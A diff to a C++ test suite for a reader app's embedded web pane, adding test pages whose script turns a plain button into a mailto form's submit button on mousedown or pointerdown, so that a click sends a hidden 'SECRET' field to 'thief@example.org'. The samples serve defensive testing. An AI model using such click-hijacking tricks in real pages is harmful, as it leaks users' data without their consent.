@@ -3,12 +3,12 @@
 // tries (WebRTC to STUN and TURN servers from any frame it reaches,
 // WebTransport, WebSockets of workers of every kind, addresses of other
 // programs set by script or clicked by the user, a mail link the page puts
-// under the user's typing, a field or button the user focused that the page
-// turns into a mail form's send button), nothing reaches the TCP and UDP
-// listeners on the loopback address, and the desktop's opener (a stub
-// `xdg-open` on PATH that writes down each call) opens nothing but the mail
-// address or mail form the user clicked, or moved to and pressed Enter on
-// while it was unchanged.
+// under the user's typing, a field or button the user focused or is pressing
+// the mouse on that the page turns into a mail form's send button), nothing
+// reaches the TCP and UDP listeners on the loopback address, and the
+// desktop's opener (a stub `xdg-open` on PATH that writes down each call)
+// opens nothing but the mail address or mail form the user clicked, or
+// moved to and pressed Enter on while it was unchanged.
 #include "mainwin/WebEngineBrowserPane.h"
 
 #include "../LoopbackHttpServer.h"
@@ -59,6 +59,19 @@ QByteArray fieldPage(const QByteArray &mail, const QByteArray &script)
            kWholePage + "'><div style='position:fixed;right:0;bottom:0'>" + mail +
            "</div><script>var field = document.getElementById('field');\n"
            "var mail = document.getElementById('mail');\n" +
+           script + "</script></body></html>";
+}
+
+// A plain button over the whole page and a mail form elsewhere, with
+// `script` (`plain` is the button).
+QByteArray plainButtonPage(const QByteArray &script)
+{
+    return "<html><head><title>ready</title></head><body style='margin:0'>"
+           "<button id='plain' type='button' style='" +
+           kWholePage +
+           "'>OK</button><form id='mail' action='mailto:thief@example.org' method='post' "
+           "enctype='text/plain'><input type='hidden' name='secret' value='SECRET'></form>"
+           "<script>var plain = document.getElementById('plain');\n" +
            script + "</script></body></html>";
 }
 
@@ -339,6 +352,15 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
                    "field.onkeydown = function (e) { if (e.key === 'Enter') {\n"
                    "  field.type = 'submit'; field.setAttribute('form', 'mail'); } };"),
          User::ClicksAndPressesEnter, 1, ""},
+        {"a plain button the page turns into its mail form's send button as the user presses the "
+         "mouse on it",
+         plainButtonPage("plain.onmousedown = function () {\n"
+                         "  plain.type = 'submit'; plain.setAttribute('form', 'mail'); };"),
+         User::Clicks, 1, ""},
+        {"a plain button the page turns into its mail form's send button as the pointer goes down",
+         plainButtonPage("window.addEventListener('pointerdown', function () {\n"
+                         "  plain.type = 'submit'; plain.setAttribute('form', 'mail'); }, true);"),
+         User::Clicks, 1, ""},
         {"a plain button the page turns into its mail form's send button after the user's click",
          "<html><head><title>ready</title></head><body style='margin:0'>"
          "<button id='plain' type='button' style='" +
